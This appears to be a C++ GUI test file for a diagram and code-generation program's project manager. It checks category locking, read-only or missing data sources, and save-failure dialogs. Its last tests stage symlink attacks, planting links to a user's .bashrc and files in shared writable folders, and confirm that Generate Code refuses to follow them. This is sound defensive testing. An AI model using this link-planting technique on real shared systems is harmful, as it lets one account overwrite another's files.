TEST_F(GtkHeldCategory, OpeningADiagramOfACategoryAnotherProgramHoldsNamesItsHolderWithRetryAndCancel)
{
    Program& p = *run;
    const std::string asked =
        "Category \"Top Level Category\" is in use by " + AccountName(geteuid()) + " in another program.";
    const auto diagramShown = [](const State& q) { return q.windows.count(kClasses) != 0 && q.windows.at(kClasses).shown; };

    ASSERT_TRUE(bob.Hold());
    ASSERT_TRUE(p.DoubleClickDocument(0));   // The Bank
    ASSERT_TRUE(p.WaitFor("the box", Program::QuestionTakesKeys));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_open_held.png"));
    EXPECT_EQ(p.s.questionText, asked);
    EXPECT_EQ(p.s.questionShows, asked);
    EXPECT_TRUE(p.QuestionKeys({"key", "Escape"}));   // Cancel
    EXPECT_TRUE(p.WaitFor("the box that says what was not done",
                          [&](const State& q) { return q.question && q.questionText != asked; }));
    EXPECT_EQ(p.s.questionText, "Document \"The Bank\" was not opened: you cancelled the wait for another program.");
    EXPECT_TRUE(p.QuestionKeys({"key", "Return"}));
    EXPECT_TRUE(p.WaitFor("the box to go", [](const State& q) { return !q.question && q.modal == 0; }));
    EXPECT_FALSE(diagramShown(p.s));

    ASSERT_TRUE(p.DoubleClickDocument(0));
    ASSERT_TRUE(p.WaitFor("the box again", Program::QuestionTakesKeys));
    EXPECT_EQ(p.s.questionText, asked);
    EXPECT_TRUE(bob.LetGo());
    EXPECT_TRUE(p.QuestionKeys({"key", "Return"}));   // Retry
    EXPECT_TRUE(p.WaitFor("the diagram", diagramShown));
    EXPECT_FALSE(p.s.question) << p.s.questionText;
    EXPECT_TRUE(p.Exit(Program::kManager));
}

// Another member's program (bob's) checked the category out and ended, as one killed in its Check In
// leaves it. In the user's manager Check Out and Check In are greyed, and each names who has the
// category checked out. Screenshot: gtk_prjmgr_greyed_holder.png (the Project menu open).
TEST_F(GtkProjectManager, AGreyedCheckOutOrCheckInNamesWhoHasTheCategory)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    fflush(nullptr);
    const pid_t bob = fork();
    ASSERT_NE(bob, -1);
    if (bob == 0) {
        InstalledSample other(prog, "bob");
        DVPrjData* prj = other.Project();
        _exit(prj != nullptr && prj->CheckOut(2) == 0 ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(bob, &status, 0), bob);
    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "bob's check-out";

    Program p(prog, root.Path() + "/probe");
    ASSERT_TRUE(p.started);
    ASSERT_TRUE(p.OpenProject());
    const std::string mgr = Program::kManager;
    Click(p.Menu(mgr, 20147));
    ASSERT_TRUE(p.WaitFor("the Project menu", [&](const State& q) {
        return Program::Item(q, mgr, 20150).shown && Program::Item(q, mgr, 20151).shown;
    }));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_greyed_holder.png"));
    EXPECT_EQ(p.Menu(mgr, 20150).text, "Check Out (checked out by bob)");
    EXPECT_EQ(p.Menu(mgr, 20151).text, "Check In (checked out by bob)");
    EXPECT_FALSE(p.Menu(mgr, 20150).enabled);
    EXPECT_FALSE(p.Menu(mgr, 20151).enabled);
    Xdo({"key", "Escape"});
    EXPECT_TRUE(p.Exit(mgr));
}

// A colleague's manager shows the category with a sub-category; then the team's write permission on
// the data source's files is taken away. Expand Branch says why in a box, and the tree stays as it
// was rather than showing the category without its sub-categories. A click on the sub-category
// then says that its documents cannot be shown either, and the document list shows none, not the
// documents of the category selected before; Expand Branch of it says why too.
TEST_F(GtkProjectManager, ExpandBranchOnADataSourceNoLongerWritableSaysWhyAndKeepsTheTree)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.Choose(mgr, 20147, 20306, 20303) && p.Answer("Inner"));
    Pane tree;
    ASSERT_TRUE(p.PaneOf(mgr, "TreeWin", &tree));
    // The top-level category, its sub-category shown below it.
    ASSERT_TRUE(p.ClickCategory(0, "the top-level category"));
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_branch_before.png"));

    for (const auto& e : std::filesystem::directory_iterator(prog + "/db/sampledb")) {
        if (e.is_regular_file()) {
            EXPECT_EQ(chmod(e.path().c_str(), 0644), 0) << e.path();
        }
    }
    ASSERT_TRUE(p.Choose(mgr, 20310, 20311));
    const bool told = p.WaitFor("a box", Program::QuestionTakesKeys);
    EXPECT_TRUE(Shot(dir + "/gtk_prjmgr_branch_unwritable.png"));
    ASSERT_TRUE(told);
    EXPECT_EQ(p.s.questionText,
              "Cannot show the categories in \"Top Level Category\": the data source could not be opened for reading "
              "and writing. This account may no longer be allowed to write to it.");
    ASSERT_TRUE(p.QuestionKeys({"key", "Return"}));
    EXPECT_TRUE(p.WaitFor("the box to go", [](const State& q) { return !q.question && q.modal == 0; }));
    EXPECT_TRUE(p.ShotDrawn(dir + "/gtk_prjmgr_branch_after.png"));

    // The document list as the screen shows it: the dark pixels of its first rows (the names).
    Pane docs;
    ASSERT_TRUE(p.DocumentList(&docs));
    const auto names = [&](const std::string& shot) {
        int dark = 0;
        const std::vector<guchar> px = ShotPixels(shot, docs.left + 2, docs.top + 2, docs.right - 24,
                                                  docs.top + 2 * kDocumentRow + 4);
        for (size_t i = 0; i + 2 < px.size(); i += 3)
            dark += px[i] < 128 && px[i + 1] < 128 && px[i + 2] < 128;
        return dark;
    };
    EXPECT_GT(names(dir + "/gtk_prjmgr_branch_after.png"), 0) << "the category's documents listed";
    const auto box = [&](const std::string& text, const std::string& shot) {
        const bool told = p.WaitFor("a box", Program::QuestionTakesKeys);
        EXPECT_TRUE(p.ShotDrawn(dir + "/" + shot));
        if (!told)
            return;
        EXPECT_EQ(p.s.questionShows, text);
        EXPECT_TRUE(p.QuestionKeys({"key", "Return"}));
        EXPECT_TRUE(p.WaitFor("the box to go", [](const State& q) { return !q.question && q.modal == 0; }));
    };
    Click(tree.left + 60, tree.top + 8 + kDocumentRow);   // the sub-category
    box("Cannot show the documents in \"Inner\": the data source could not be opened for reading and writing. "
        "This account may no longer be allowed to write to it.",
        "gtk_prjmgr_branch_documents.png");
    EXPECT_EQ(names(dir + "/gtk_prjmgr_branch_documents.png"), 0) << "documents listed behind the box";
    ASSERT_TRUE(p.Choose(mgr, 20310, 20311));
    box("Cannot show the categories in \"Inner\": the data source could not be opened for reading and writing. "
        "This account may no longer be allowed to write to it.",
        "gtk_prjmgr_branch_inner.png");
    const std::string shown = dir + "/gtk_prjmgr_branch_inner_after.png";
    ASSERT_TRUE(p.ShotDrawn(shown));
    EXPECT_EQ(names(shown), 0) << "the document list shows documents while the sub-category, which has none, is selected";
}

// A colleague has checked the category out and placed a class in "The Bank"; then the data source
// turns read-only (its directories and files, as `chmod -R a-w` leaves them). Check In cannot
// save: one box says so with the reason, the document list stays as it was, and the category
// stays checked out with Check In enabled and the class kept in the open diagram. Once the data
// source is writable again, Check In saves the class.
TEST_F(GtkProjectManager, CheckInOnADataSourceTurnedReadOnlySaysWhyAndKeepsTheCategoryCheckedOut)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    const std::string db = prog + "/db/sampledb";
    const std::string store = db + "/doc00000.002";   // the category's classes

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.PlaceClass(0, 420, 330, "Vault"));
    ASSERT_TRUE(p.ToFront(mgr));
    Pane docs;
    ASSERT_TRUE(p.DocumentList(&docs));
    // The dark pixels of the document list's first rows (the names), as the screen shows them.
    const auto names = [&](const std::string& shot) {
        int dark = 0;
        const std::vector<guchar> px = ShotPixels(shot, docs.left + 2, docs.top + 2, docs.right - 24,
                                                  docs.top + 2 * kDocumentRow + 4);
        for (size_t i = 0; i + 2 < px.size(); i += 3)
            dark += px[i] < 128 && px[i + 1] < 128 && px[i + 2] < 128;
        return dark;
    };
    const std::string before = dir + "/gtk_prjmgr_readonly_checkin_before.png";
    ASSERT_TRUE(p.ShotDrawn(before));
    const int listed = names(before);
    EXPECT_GT(listed, 0) << "the category's documents listed";

    ASSERT_EQ(std::system(("chmod -R a-w '" + db + "'").c_str()), 0);
    ASSERT_TRUE(p.Choose(mgr, 20147, 20151));
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_readonly_checkin", 1), (std::vector<std::string>{
                         "Error saving document group.\nCategory \"Top Level Category\" could not be saved: the data "
                         "source could not be opened for reading and writing. This account may no longer be allowed "
                         "to write to it."}));
    const std::string after = dir + "/gtk_prjmgr_readonly_checkin_after.png";
    ASSERT_TRUE(p.ShotDrawn(after));
    EXPECT_EQ(names(after), listed) << "the document list as it was";
    EXPECT_TRUE(p.MenuEnabled(mgr, 20151)) << "the category stays checked out";
    EXPECT_TRUE(p.s.windows[kClasses].shown) << "the diagram stays open";
    EXPECT_EQ(TempDir::Slurp(store).find("Vault"), std::string::npos);

    // Writable again: Check In saves the class and checks the category in.
    ASSERT_EQ(std::system(("chmod -R ug+w '" + db + "'").c_str()), 0);
    ASSERT_TRUE(p.Choose(mgr, 20147, 20151));
    EXPECT_TRUE(p.MenuEnabled(mgr, 20150)) << "checked in";
    EXPECT_FALSE(p.Poll([](const State& q) { return q.question; }, 1)) << "a box: " << p.s.questionText;
    EXPECT_NE(TempDir::Slurp(store).find("Vault"), std::string::npos) << "the class placed is saved";
}

// A colleague has checked the category out and dragged Bank down in "The Bank"; then the data
// source turns read-only (`chmod -R a-w`). Check In cannot save and says so; File, Exit then does
// not end the run with the drag unsaved: its one box says that the category could not be saved and
// names the window of "The Bank" that holds the change, the program goes on with the window open,
// and once the data source is writable again Exit saves the drag.
TEST_F(GtkProjectManager, ExitAfterAFailedCheckInKeepsTheDraggedClassAndNamesItsWindow)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    const std::string db = prog + "/db/sampledb";

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    const auto undo = [](const State& q) { return Program::Has(q, kClasses, 32026) ? Program::Item(q, kClasses, 32026).text : ""; };
    ASSERT_TRUE(p.Poll([](const State&) { return true; }, 1));
    const std::string before = undo(p.s);
    const int x = d.Canvas().left + SamplePx(44000), y = d.Canvas().top + SamplePx(10000) + 12;   // Bank
    Xdo({"mousemove", std::to_string(x), std::to_string(y), "sleep", "0.1", "mousedown", "1", "sleep", "0.1",
         "mousemove", std::to_string(x), std::to_string(y + 30), "sleep", "0.1", "mousemove", std::to_string(x),
         std::to_string(y + 60), "sleep", "0.1", "mouseup", "1"});
    ASSERT_TRUE(p.WaitFor("the drag in the Undo item", [&](const State& q) { return undo(q) != before; }));
    const auto files = TempDir::Files(db);

    ASSERT_EQ(std::system(("chmod -R a-w '" + db + "'").c_str()), 0);
    ASSERT_TRUE(p.ToFront(mgr));
    ASSERT_TRUE(p.Choose(mgr, 20147, 20151));
    const std::string notSaved = "Category \"Top Level Category\" could not be saved: the data source could not be "
                                 "opened for reading and writing. This account may no longer be allowed to write to it.";
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_checkin_exit_checkin", 1),
              (std::vector<std::string>{"Error saving document group.\n" + notSaved}));
    ASSERT_TRUE(p.MenuEnabled(mgr, 20151)) << "the category stays checked out";

    ASSERT_TRUE(p.Choose(mgr, 32000, 32009));
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_checkin_exit", 1),
              (std::vector<std::string>{
                  "Brenik did not exit, because changes could not be saved.\n" + notSaved +
                      "\nBrenik is still running, and the changes are kept in the windows still open: \"" +
                      kClasses + "\". Exit again once they can be saved, or exit anyway without them: the windows "
                                 "close and their changes are lost."}));
    EXPECT_FALSE(p.Ended()) << "the run ended with the drag unsaved";
    EXPECT_TRUE(p.s.windows[kClasses].shown) << "the diagram with the drag stays open";
    EXPECT_TRUE(TempDir::Files(db) == files) << "a file of the read-only data source changed";
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_checkin_exit_after.png"));

    ASSERT_EQ(std::system(("chmod -R ug+w '" + db + "'").c_str()), 0);
    EXPECT_TRUE(p.Exit(kClasses));
    EXPECT_FALSE(TempDir::Files(db) == files) << "the drag was not saved at exit";
}

// The share that held the data source is lost for good (its directory removed) while a class
// placed in "The Bank" is unsaved. File, Exit says that the category could not be saved and names
// the window that keeps the change, and asks: the default answer keeps Brenik running with the
// window open, and nothing is written in the data source's place. Exit Anyway, at the next Exit,
// ends the run without the change.
TEST_F(GtkProjectManager, AnExitWhoseDataSourceIsGoneEndsTheRunOnlyWhenTheUserLetsTheChangesGo)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    const std::string db = prog + "/db/sampledb";
    Program p(prog, root.Path() + "/probe");
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.PlaceClass(0, 420, 330, "Vault"));
    std::filesystem::remove_all(db);

    ASSERT_TRUE(p.ToFront(kClasses));
    ASSERT_TRUE(p.Choose(kClasses, 32000, 32009));
    const std::string notSaved = "Category \"Top Level Category\" could not be saved: the data source could not be "
                                 "opened: its directory " + db + " is not there.";
    const std::string asked = "Brenik did not exit, because changes could not be saved.\n" + notSaved +
                              "\nBrenik is still running, and the changes are kept in the windows still open: \"" +
                              kClasses + "\". Exit again once they can be saved, or exit anyway without them: the "
                                         "windows close and their changes are lost.";
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_gone_exit", 1), std::vector<std::string>{asked});
    EXPECT_FALSE(p.Ended()) << "the default answer ended the run";
    EXPECT_TRUE(p.s.windows[kClasses].shown) << "the diagram with the class stays open";
    EXPECT_FALSE(Exists(db)) << "something was written in the data source's place";

    // Exit again: Exit Anyway (the second button) in the one box.
    ASSERT_TRUE(p.Choose(kClasses, 32000, 32009));
    ASSERT_TRUE(p.WaitFor("the box that asks", Program::QuestionTakesKeys));
    EXPECT_EQ(p.s.questionShows, asked);
    ASSERT_TRUE(p.QuestionKeys({"key", "Tab"}));
    Xdo({"key", "Return"});
    p.Poll([](const State&) { return false; }, kPatience);   // until the program ends
    EXPECT_TRUE(p.EndedWell()) << "Exit Anyway did not end the run well";
    EXPECT_FALSE(Exists(db)) << "something was written in the data source's place";
}

// An older copy of the data source is put in its place while a class placed in "The Bank" is
// unsaved: the folder is renamed and the backup made before the run put back at its name, writable
// as the one opened. File, Exit writes nothing into the copy: its one box says that the category
// could not be saved because the data source's directory is not the one that was opened, and asks
// as for every failed save; the default keeps Brenik running with the window
// open. Once the data source opened is put back, Exit saves the class into it and ends; the copy
// keeps every byte it had.
TEST_F(GtkProjectManager, AnExitWithAnotherDataSourceInPlaceWritesNothingIntoIt)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    const std::string db = prog + "/db/sampledb";
    const std::string backup = root.Path() + "/backup", opened = root.Path() + "/opened";
    std::filesystem::copy(db, backup, std::filesystem::copy_options::recursive);
    Program p(prog, root.Path() + "/probe");
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.PlaceClass(0, 420, 330, "Vault"));
    ASSERT_EQ(rename(db.c_str(), opened.c_str()), 0);
    ASSERT_EQ(rename(backup.c_str(), db.c_str()), 0);
    const auto copy = TempDir::Files(db);

    ASSERT_TRUE(p.ToFront(kClasses));
    ASSERT_TRUE(p.Choose(kClasses, 32000, 32009));
    const std::string notSaved = "Category \"Top Level Category\" could not be saved: the data source's directory " + db +
                                 " is not the one that was opened: another directory (a copy, or a backup put back) "
                                 "stands in its place, and nothing is written to it.";
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_another_in_place_exit", 1),
              (std::vector<std::string>{
                  "Brenik did not exit, because changes could not be saved.\n" + notSaved +
                      "\nBrenik is still running, and the changes are kept in the windows still open: \"" + kClasses +
                      "\". Exit again once they can be saved, or exit anyway without them: the windows close and "
                      "their changes are lost."}));
    EXPECT_FALSE(p.Ended()) << "the default answer ended the run";
    EXPECT_TRUE(p.s.windows[kClasses].shown) << "the diagram with the class stays open";
    EXPECT_TRUE(TempDir::Files(db) == copy) << "a file of the copy was written";
    EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_another_in_place_after.png"));

    // The data source opened, put back at its name: Exit saves the class into it.
    ASSERT_EQ(rename(db.c_str(), backup.c_str()), 0);
    ASSERT_EQ(rename(opened.c_str(), db.c_str()), 0);
    EXPECT_TRUE(p.Exit(kClasses));
    EXPECT_NE(TempDir::Slurp(db + "/doc00000.002").find("Vault"), std::string::npos) << "the class is not saved";
    EXPECT_TRUE(TempDir::Files(backup) == copy) << "a file of the copy was written";
}

// Classes placed in diagrams of two categories, "Vaults" and the top category, are unsaved when the
// share that holds the data source is lost (its folder moved away). File, Exit tries both saves,
// then asks once, naming both categories with why they could not be saved and both windows, so
// that the answer is given knowing all that would be lost. The default keeps Brenik running with
// every window open, the project manager's too; once the share is back, Exit saves both.
TEST_F(GtkProjectManager, AnExitThatCannotSaveTwoCategoriesAsksOnceNamingBoth)
{
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_TRUE(InstallWithSample(prog));
    const std::string db = prog + "/db/sampledb", away = root.Path() + "/away";
    const std::string mgr = Program::kManager, vaults = kVaultPlan;
    Program p(prog, root.Path() + "/probe");
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(PlaceClassInVaults(p, "Strongroom"));
    ASSERT_TRUE(p.ClickCategory(0, "the top category"));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow bank(p, kClasses);
    ASSERT_TRUE(bank.Find());
    ASSERT_TRUE(bank.PlaceClass(0, 420, 330, "Teller"));
    ASSERT_EQ(rename(db.c_str(), away.c_str()), 0);

    ASSERT_TRUE(p.Choose(kClasses, 32000, 32009));
    const auto notSaved = [&](const std::string& category) {
        return "Category \"" + category + "\" could not be saved: the data source could not be opened: its directory " +
               db + " is not there.";
    };
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_two_categories_exit", 1),
              (std::vector<std::string>{
                  "Brenik did not exit, because changes could not be saved.\n" + notSaved("Vaults") + "\n" +
                      notSaved("Top Level Category") +
                      "\nBrenik is still running, and the changes are kept in the windows still open: \"" + vaults +
                      "\", \"" + kClasses + "\". Exit again once they can be saved, or exit anyway without them: the "
                      "windows close and their changes are lost."}));
    EXPECT_FALSE(p.Ended()) << "the default answer ended the run";
    EXPECT_TRUE(p.s.windows[vaults].shown && p.s.windows[kClasses].shown) << "a diagram with a class closed";
    EXPECT_TRUE(p.s.windows[mgr].shown) << "the project manager closed";

    ASSERT_EQ(rename(away.c_str(), db.c_str()), 0);
    EXPECT_TRUE(p.Exit(kClasses));
    std::string saved;
    for (const auto& [name, bytes] : TempDir::Files(db))
        saved += bytes;
    EXPECT_NE(saved.find("Strongroom"), std::string::npos) << "the class of \"Vaults\" is not saved";
    EXPECT_NE(saved.find("Teller"), std::string::npos) << "the class of \"The Bank\" is not saved";
}

// The same colleague, with the data source turned read-only, clicks the category shown and goes
// straight on to Project, Check In, without waiting for anything. The click cannot read the
// category's documents again, but they are not gone: the list keeps them and no box comes between
// the click and the menu. Check In then says in its one box why it cannot save, and the category
// stays checked out with the class kept in the open diagram.
TEST_F(GtkProjectManager, ACheckInRightAfterAClickOnTheCategoryIsToldAndTheListKept)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as a second account";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    const std::string db = prog + "/db/sampledb";
    const std::string store = db + "/doc00000.002";   // the category's classes

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_TRUE(p.OpenDocument(0, kClasses));
    DiagramWindow d(p, kClasses);
    ASSERT_TRUE(d.Find());
    ASSERT_TRUE(d.PlaceClass(0, 420, 330, "Vault"));
    ASSERT_TRUE(p.ToFront(mgr));
    Pane tree, docs;
    ASSERT_TRUE(p.PaneOf(mgr, "TreeWin", &tree));
    ASSERT_TRUE(p.DocumentList(&docs));
    // The dark pixels of the document list's first rows (the names), as the screen shows them.
    const auto names = [&](const std::string& shot) {
        int dark = 0;
        const std::vector<guchar> px = ShotPixels(shot, docs.left + 2, docs.top + 2, docs.right - 24,
                                                  docs.top + 2 * kDocumentRow + 4);
        for (size_t i = 0; i + 2 < px.size(); i += 3)
            dark += px[i] < 128 && px[i + 1] < 128 && px[i + 2] < 128;
        return dark;
    };
    // The list as the screen shows it once it is painted.
    const auto steady = [&](const std::string& shot) { return p.ShotDrawn(shot) ? names(shot) : -1; };
    // "Top Level Category", the category shown: the tree takes the keys.
    ASSERT_TRUE(p.ClickDone(tree.left + 40, tree.top + 8, "the click on the category"));
    const std::string before = dir + "/gtk_prjmgr_click_checkin_before.png";
    const int listed = steady(before);
    EXPECT_GT(listed, 0) << "the category's documents listed";

    ASSERT_EQ(std::system(("chmod -R a-w '" + db + "'").c_str()), 0);
    const Spot project = p.Menu(mgr, 20147);
    // A click of its own, not the second of a double click (which opens or closes the row) on a
    // machine that took the steps above within the desktop's double-click time.
    int doubleClickMs = 400;
    g_object_get(gtk_settings_get_default(), "gtk-double-click-time", &doubleClickMs, nullptr);
    const unsigned long clicked = p.s.release;
    while (ServerTime() <= clicked + static_cast<unsigned long>(doubleClickMs))
        g_usleep(20 * 1000);   // the display's clock goes on
    Click(tree.left + 40, tree.top + 8);   // the same category again
    // Project at once (the manager has the keyboard: the click opens the menu).
    const auto menuOrBox = [&](const State& q) {
        return q.question || (Program::Has(q, mgr, 20151) && Program::Item(q, mgr, 20151).shown);
    };
    Click(project);
    ASSERT_TRUE(p.WaitFor("the Project menu", menuOrBox));
    if (p.s.question) {
        EXPECT_TRUE(ShotSettled(dir + "/gtk_prjmgr_click_checkin_between.png"));
        ADD_FAILURE() << "a box came between the click and the menu: " << p.s.questionText;
        ASSERT_TRUE(p.QuestionKeys({"key", "Return"}));
        ASSERT_TRUE(p.WaitFor("the box to go", [](const State& q) { return !q.question && q.modal == 0; }));
        ASSERT_TRUE(p.Choose(mgr, 20147, 20151));
    } else {
        Click(p.Menu(mgr, 20151));
    }
    EXPECT_EQ(Boxes(p, dir + "/gtk_prjmgr_click_checkin", 1), (std::vector<std::string>{
                         "Error saving document group.\nCategory \"Top Level Category\" could not be saved: the data "
                         "source could not be opened for reading and writing. This account may no longer be allowed "
                         "to write to it."}));
    EXPECT_EQ(steady(dir + "/gtk_prjmgr_click_checkin_after.png"), listed) << "the document list as it was";
    EXPECT_TRUE(p.MenuEnabled(mgr, 20151)) << "the category stays checked out";
    EXPECT_TRUE(p.s.windows[kClasses].shown) << "the diagram stays open";
    EXPECT_EQ(TempDir::Slurp(store).find("Vault"), std::string::npos);
    ASSERT_EQ(std::system(("chmod -R ug+w '" + db + "'").c_str()), 0);
}

// A team's source folder that everyone may write to (sticky) belongs to a colleague, who plants
// links to the member's own files as two backup names and as the header of Bank. The member's next
// Generate Code writes none of them: one box at the run's end names each link and where it leads
// (the backups' links cannot be removed from the colleague's sticky folder, and Bank.h is not
// written), the member's files stay as they were, and nothing of them lands in the folder.
TEST_F(GtkProjectManager, GenerateCodeWritesThroughNoLinkThatTheOwnerOfASharedSourceFolderPlanted)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    constexpr uid_t kFolderOwner = 4244;   // the colleague who owns the team's source folder
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", src = root.Path() + "/src", home = root.Path() + "/home";
    ASSERT_NO_FATAL_FAILURE(InstallForTheTeam(root, prog));
    ASSERT_NO_FATAL_FAILURE(TeamFolder(src, kFolderOwner, 01777));
    // The member's own files.
    const std::string notes = home + "/notes.txt", bashrc = home + "/.bashrc";
    ASSERT_EQ(mkdir(home.c_str(), 0700), 0);
    TempDir::Spit(notes, "the member's notes\n");
    TempDir::Spit(bashrc, "export EDITOR=vi\n");
    ASSERT_EQ(chmod(notes.c_str(), 0600), 0);
    for (const std::string& f : {home, notes, bashrc})
        ASSERT_EQ(chown(f.c_str(), otheruser::kUid, otheruser::kTeam), 0);

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_NO_FATAL_FAILURE(GenerateCodeInto(p, src));
    const std::string account = TempDir::Slurp(src + "/Account.h");

    auto plant = [&](const std::string& to, const std::string& at) {
        ASSERT_EQ(symlink(to.c_str(), at.c_str()), 0);
        ASSERT_EQ(lchown(at.c_str(), kFolderOwner, otheruser::kTeam), 0);
    };
    plant(notes, src + "/Account.h%");
    plant(bashrc, src + "/Account.cc%");
    ASSERT_EQ(unlink((src + "/Bank.h").c_str()), 0);
    plant(bashrc, src + "/Bank.h");
    GenerateCode(p);
    const std::string owner = ", owned by user id " + std::to_string(kFolderOwner);
    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_planted_links", 1),
              (std::vector<std::string>{
                  "Generate Code failed 3 times:\n\nError creating backup file Account.h%.\nThe old Account.h%, a "
                  "symbolic link to " + notes + owner + ", cannot be removed: Operation not permitted.\n\nError "
                  "creating backup file Account.cc%.\nThe old Account.cc%, a symbolic link to " + bashrc + owner +
                  ", cannot be removed: Operation not permitted.\n\nError generating code for class Bank.\nBank.h is "
                  "a symbolic link to " + bashrc + owner + " in a folder that other accounts may write to. Another "
                  "account may have put it there, so it was not followed and nothing was written."}));
    EXPECT_EQ(TempDir::Slurp(notes), "the member's notes\n");
    EXPECT_EQ(TempDir::Slurp(bashrc), "export EDITOR=vi\n");
    struct stat st;
    ASSERT_EQ(stat(notes.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0600u);
    EXPECT_FALSE(Exists(src + "/Bank.h.orig"));
    EXPECT_EQ(TempDir::Slurp(src + "/Account.h"), account) << "the other classes are generated as before";
    EXPECT_TRUE(ShotSettled(dir + "/gtk_codegen_planted_links_after.png"));
    EXPECT_TRUE(p.Exit(mgr));
}

// The member's source folder lies in a team's folder of a colleague's that the team may write to
// (2775). After the member's first Generate Code, the colleague moves the folder away and puts a
// link to the member's installation in its place. The member's next Generate Code enters no folder
// through it: one box names the link and where it leads, and the installation and the member's
// generated files stay byte for byte as they were.
TEST_F(GtkProjectManager, GenerateCodeEntersNoSourceFolderThatAColleagueSwappedForALink)
{
    if (!otheruser::CanSwitch())
        GTEST_SKIP() << "needs root to act as two accounts";
    const std::string dir = gtkprobe::ShotDir();
    TempDir root;
    const std::string prog = root.Path() + "/prog", team = root.Path() + "/team", src = team + "/src";
    ASSERT_NO_FATAL_FAILURE(InstallWithATeamSourceFolder(root, prog, team, src));

    const std::string mgr = Program::kManager;
    Program p(prog, prog + "/probe", "", otheruser::Become);
    ASSERT_NO_FATAL_FAILURE(OpenAndCheckOut(p));
    ASSERT_NO_FATAL_FAILURE(GenerateCodeInto(p, src));
    const std::map<std::string, std::string> generated = TempDir::Files(src);

    ASSERT_EQ(otheruser::Run(
                  [&] {
                      return rename(src.c_str(), (team + "/old").c_str()) == 0 && symlink(prog.c_str(), src.c_str()) == 0
                                 ? 0 : 1;
                  },
                  kColleague),
              0);
    std::map<std::string, std::string> installed = TempDir::Files(prog);
    GenerateCode(p);
    EXPECT_EQ(Boxes(p, dir + "/gtk_codegen_swapped_source", 1),
              (std::vector<std::string>{"Error generating code in the source directory " + src + ".\nIt is a symbolic "
                                        "link to " + prog + ", owned by user id " + std::to_string(kColleague) +
                                        " in a folder that other accounts may write to. Another account may have "
                                        "put it there, so it was not followed and nothing was written."}));
    // By name: the program's own files are too big to print. The probe is the test's.
    std::vector<std::string> changed;
    std::map<std::string, std::string> now = TempDir::Files(prog);
    now.erase("probe");
    installed.erase("probe");
    for (const auto& [name, bytes] : now)
        if (!installed.count(name) || installed.at(name) != bytes)
            changed.push_back(name);
    for (const auto& [name, bytes] : installed)
